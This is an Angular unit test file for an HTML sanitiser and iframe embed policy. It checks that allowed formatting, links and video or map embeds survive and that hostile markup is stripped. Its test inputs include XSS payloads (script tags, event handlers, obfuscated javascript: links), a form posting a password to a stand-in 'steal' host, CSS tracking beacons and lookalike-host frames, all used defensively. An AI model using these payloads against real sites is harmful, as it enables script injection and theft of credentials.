import { TestBed } from '@angular/core/testing';
import { DomSanitizer } from '@angular/platform-browser';
import { SanitizerService, createHtmlPurifier, isAllowedEmbed } from './sanitizer.service';

describe('SanitizerService', () => {
  let sanitizer: SanitizerService;
  beforeEach(() => (sanitizer = TestBed.inject(SanitizerService)));

  it('keeps formatting, links and images', () => {
    const html =
      '<h2>Travaux</h2><p style="color: red;"><strong>Rue</strong> <em>fermée</em><br><u>lundi</u></p><ul><li>un</li></ul>' +
      '<a href="https://valmont.fr/x">site</a> <a href="mailto:m@valmont.fr">mail</a> <a href="tel:+33200">tel</a> ' +
      '<a href="obzlink://news/3">news</a> <a href="external_app://bus">bus</a> <a href="/relative">rel</a>' +
      '<a href="OBZLINK://news/4">NEWS</a> <a href="//valmont.fr/y">web</a> <a href="page.html#top">page</a>' +
      '<img src="https://cdn.valmont.fr/a.jpg" alt="plan"><img src="data:image/png;base64,iVBORw0KGgo=">';
    expect(sanitizer.sanitize(html)).toBe(html);
  });

  it.each([
    ['a script element', '<p>a</p><script>alert(1)</script>', '<p>a</p>'],
    [
      'an event handler',
      '<img src="https://x.fr/a.png" onerror="alert(1)"><p onclick="x()">b</p>',
      '<img src="https://x.fr/a.png"><p>b</p>',
    ],
    ['a javascript: link', '<a href="javascript:alert(1)">c</a>', '<a>c</a>'],
    ['a javascript: link in disguise', '<a href=" JaVaScRiPt:alert(1)">c</a>', '<a>c</a>'],
    ['a link of a scheme that is not allowed', '<a href="vbscript:x">d</a><a href="sms:123">e</a>', '<a>d</a><a>e</a>'],
    [
      'a link of a made-up scheme',
      '<a href="evil_app://x">d</a><a href="s3://bucket/x">e</a><a href="a.b-c+d://x">f</a>',
      '<a>d</a><a>e</a><a>f</a>',
    ],
    ['a frame from a host that is not allowed', '<p>f</p><iframe src="https://evil.example/x"></iframe>', '<p>f</p>'],
    ['a frame without an address', '<iframe srcdoc="<script>alert(1)</script>"></iframe>', ''],
    ['a frame posing as an allowed host', '<iframe src="https://www.youtube.com.evil.example/embed/1"></iframe>', ''],
    ['a script frame', '<iframe src="javascript:alert(1)"></iframe>', ''],
    ['a form action script', '<form action="javascript:alert(1)"><input></form>', ''],
    ['a style sheet that hides the app', '<p>a</p><style>ion-app{display:none!important}</style>', '<p>a</p>'],
    [
      "a style sheet that loads another site's",
      '<p>a</p><style>@import url(https://other.example/x.css);</style>',
      '<p>a</p>',
    ],
    [
      'a style sheet inside a drawing',
      '<svg><style>@import "https://other.example/x.css";</style></svg>',
      '<svg></svg>',
    ],
    [
      'a form that posts a password to another site',
      '<form action="https://other.example/steal" method="post"><input type="password" name="p"><button>OK</button></form>',
      'OK',
    ],
    ['the other form fields', '<select name="s"></select><textarea>x</textarea><input type="text">', 'x'],
    ['a data: link', '<a href="data:text/html,<script>alert(1)</script>">d</a>', '<a>d</a>'],
    ['a data: frame', '<iframe src="data:text/html,<script>alert(1)</script>"></iframe>', ''],
    ['an encoded javascript: link', '<a href="&#106;avascript:alert(1)">e</a>', '<a>e</a>'],
    ['an object and an embed', '<object data="https://x.example/a.swf"></object><embed src="https://x.example/b">', ''],
    ['a drawing that runs code', '<svg onload="alert(1)"><script>alert(2)</script></svg>', '<svg></svg>'],
    ['a page refresh to another site', '<meta http-equiv="refresh" content="0;url=https://x.example">', ''],
    [
      'a base address for every relative link',
      '<base href="https://x.example/"><a href="/a">a</a>',
      '<a href="/a">a</a>',
    ],
    [
      'a link that runs code on hover',
      '<a href="https://x.fr" onmouseover="alert(1)">h</a>',
      '<a href="https://x.fr">h</a>',
    ],
  ])('removes %s', (_, html, expected) => {
    expect(sanitizer.sanitize(html)).toBe(expected);
  });

  describe('inline styles', () => {
    /** The style attribute of the first element of the sanitised HTML, null when it has none. */
    const styleOf = (html: string) => {
      const root = document.createElement('div');
      root.innerHTML = sanitizer.sanitize(html);
      return root.firstElementChild?.getAttribute('style') ?? null;
    };

    it('keeps ordinary formatting exactly as written', () => {
      const html =
        '<p style="color: #c0392b; background-color: rgb(240, 240, 240); text-align: center; font-size: 18px; font-weight: bold; width: 50%; margin: 0 auto;">a</p>';
      expect(sanitizer.sanitize(html)).toBe(html);
    });

    it.each([
      ['a beacon in a background picture', 'background-image: url(https://other.example/beacon)'],
      ['a beacon in the background shorthand', 'background: url("https://other.example/beacon") no-repeat'],
      ['a beacon in capitals', 'BACKGROUND-IMAGE: URL(https://other.example/beacon)'],
      ['a beacon in a list marker', 'list-style-image: url(https://other.example/beacon)'],
      ['a full-screen fixed layer', 'position: fixed'],
      ['a fixed layer marked important', 'position: FIXED !important'],
      ['a sticky layer', 'position: sticky'],
    ])('drops %s, and keeps the rest', (_, declaration) => {
      const style = styleOf(`<a href="https://other.example/" style="color: red; ${declaration}; top: 0">x</a>`);
      expect(style).not.toBeNull();
      expect(style).toMatch(/color: red/);
      expect(style).not.toMatch(/url|fixed|sticky|beacon/i);
    });

    // What is left of these depends on how far the CSS parser of the test page reads them; nothing that loads, in any case.
    it.each([
      ['a beacon spelt with an escape', 'background-image: u\\72l(https://other.example/beacon)'],
      ['a beacon split by a comment', 'background-image: url/**/(https://other.example/beacon)'],
      ['a beacon in a picture set', 'background-image: image-set("https://other.example/beacon" 1x)'],
      ['a fixed layer spelt with an escape', 'position: fi\\78 ed'],
    ])('drops %s', (_, declaration) => {
      expect(styleOf(`<p style="color: red; ${declaration}">a</p>`) ?? '').not.toMatch(/url|image|fixed|beacon|\\/i);
    });

    it('drops the attribute when nothing is left of it', () => {
      expect(styleOf('<p style="background-image: url(https://other.example/beacon)">a</p>')).toBeNull();
    });
  });

  it('keeps a frame from an allowed embed host, with its player attributes', () => {
    const html =
      '<iframe src="https://www.youtube.com/embed/abc" allow="autoplay" allowfullscreen="" frameborder="0"></iframe>';
    expect(sanitizer.sanitize(html)).toBe(html);
  });

  it('protects the app from a link opened in another window', () => {
    expect(sanitizer.sanitize('<a href="https://x.fr" target="_blank">x</a>')).toBe(
      '<a href="https://x.fr" target="_blank" rel="noopener noreferrer">x</a>',
    );
  });

  it('gives an empty text for nothing', () => {
    expect(sanitizer.sanitize(null)).toBe('');
    expect(sanitizer.sanitize(undefined)).toBe('');
  });

  it('marks only its own output as trusted', () => {
    const trust = vi.spyOn(TestBed.inject(DomSanitizer), 'bypassSecurityTrustHtml');
    sanitizer.trustHtml('<b>ok</b><script>bad()</script>');
    expect(trust).toHaveBeenCalledExactlyOnceWith('<b>ok</b>');
  });
});

describe('embed policy', () => {
  const policy = { embedHosts: ['player.vimeo.com'], ownPages: ['https://app.town.example/pdf-viewer/viewer.html'] };

  it.each([
    ['https://player.vimeo.com/video/1', true],
    ['https://PLAYER.VIMEO.COM/video/1', true],
    ['https://app.town.example/pdf-viewer/viewer.html?file=https%3A%2F%2Fx.fr%2Fa.pdf', true],
    ['https://app.town.example/other.html', false],
    ['https://app.town.example.evil/pdf-viewer/viewer.html', false],
    ['ftp://player.vimeo.com/x', false],
    ['//player.vimeo.com/video/1', false],
    [null, false],
  ])('a frame of %j is kept: %s', (src, expected) => {
    expect(isAllowedEmbed(src, policy)).toBe(expected);
  });

  describe('kept frames', () => {
    const purify = createHtmlPurifier({ embedHosts: ['www.youtube.com', 'www.google.com'], ownPages: [] });

    it.each([
      ['a player over https', '<iframe src="https://www.youtube.com/embed/abc"></iframe>', true],
      ['a player over plain http', '<iframe src="http://www.youtube.com/embed/abc"></iframe>', false],
      ['a map embed of the Google host', '<iframe src="https://www.google.com/maps/embed?pb=!1m18"></iframe>', true],
      [
        'a map embed of the Google host, API form',
        '<iframe src="https://www.google.com/maps/embed/v1/place?key=k&amp;q=Mairie"></iframe>',
        true,
      ],
      ['another page of the Google host', '<iframe src="https://www.google.com/search?q=x"></iframe>', false],
      [
        'a path that only starts like the map embed',
        '<iframe src="https://www.google.com/maps/embedx"></iframe>',
        false,
      ],
    ])('%s: kept %s', (_, html, kept) => {
      expect(purify(html)).toBe(kept ? html : '');
    });

    it.each([
      [
        'accelerometer; autoplay; clipboard-write; encrypted-media; gyroscope; picture-in-picture; web-share',
        'autoplay; encrypted-media; picture-in-picture',
      ],
      ['fullscreen *; camera; geolocation', 'fullscreen'],
      ['camera; microphone; payment', null],
    ])('reduces the allowed features %j to %j', (allow, expected) => {
      const root = document.createElement('div');
      root.innerHTML = purify(
        `<iframe src="https://www.youtube.com/embed/abc" allow="${allow}" allowfullscreen=""></iframe>`,
      );
      const frame = root.querySelector('iframe')!;
      expect(frame.getAttribute('allow')).toBe(expected);
      expect(frame.hasAttribute('allowfullscreen')).toBe(true);
    });
  });

  it("keeps the app's own PDF viewer frames even though its host is no embed host", () => {
    const purify = createHtmlPurifier(policy);
    const viewer =
      '<iframe src="https://app.town.example/pdf-viewer/viewer.html?file=https%3A%2F%2Fx.fr%2Fa.pdf" data-pdf-viewer=""></iframe>';
    expect(purify(viewer)).toBe(viewer);
    expect(purify('<iframe src="https://www.youtube.com/embed/1"></iframe>')).toBe('');
  });
});
